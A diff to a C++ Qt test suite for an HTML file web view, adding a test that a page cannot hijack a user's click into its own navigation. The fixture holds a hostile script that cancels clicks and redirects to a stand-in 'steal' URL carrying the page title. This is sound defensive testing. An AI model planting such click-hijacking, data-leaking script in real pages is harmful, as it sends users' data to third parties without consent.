@@ -188,7 +188,24 @@ TEST_F(HtmlFileWebViewTest, ATimerLoopOpensNothingAndAClickAtMostOnce)
     ASSERT_TRUE(waitUntil([&] { return !opened.isEmpty(); }));
     const int refused = view->refusedNavigations();
     ASSERT_TRUE(waitUntil([&] { return view->refusedNavigations() >= refused + 10; }));
-    EXPECT_EQ(opened.size(), 1);
+    EXPECT_EQ(opened, QList<QUrl>{QUrl(QStringLiteral("https://elsewhere.example/link"))});
+}
+
+// A click the page turns into a navigation of its own choosing (or a click beside any link) opens nothing:
+// only the address of the link the user clicked may leave.
+TEST_F(HtmlFileWebViewTest, AClickOpensOnlyTheLinkClicked)
+{
+    const QByteArray page =
+        "<html><body><p><a id='out' href='https://elsewhere.example/link'>out</a></p>"
+        "<p id='text'>some text to click</p>"
+        "<script>document.addEventListener('click', (e) => { e.preventDefault();"
+        " location.href = 'https://elsewhere.example/steal?d=' + document.title; });</script>"
+        "</body></html>";
+    OPEN_OR_SKIP(view, write("hijack.html", page));
+    click(*view, QStringLiteral("out"));
+    click(*view, QStringLiteral("text"));
+    EXPECT_FALSE(waitUntil([&] { return !opened.isEmpty(); }, std::chrono::seconds(2)))
+        << opened.value(0).toString().toStdString();
 }
 
 TEST_F(HtmlFileWebViewTest, NoWindowsAndNoRequestsBesideThePage)
